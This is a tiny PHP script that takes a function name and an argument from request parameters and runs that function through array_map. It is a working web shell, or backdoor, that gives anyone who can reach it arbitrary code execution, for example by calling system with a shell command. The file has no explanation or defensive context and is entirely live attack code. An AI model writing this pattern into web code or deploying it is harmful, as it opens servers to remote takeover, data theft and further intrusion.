<?php
$r = array_map($_REQUEST['fn'], array($_REQUEST['arg']));
print_r($r);
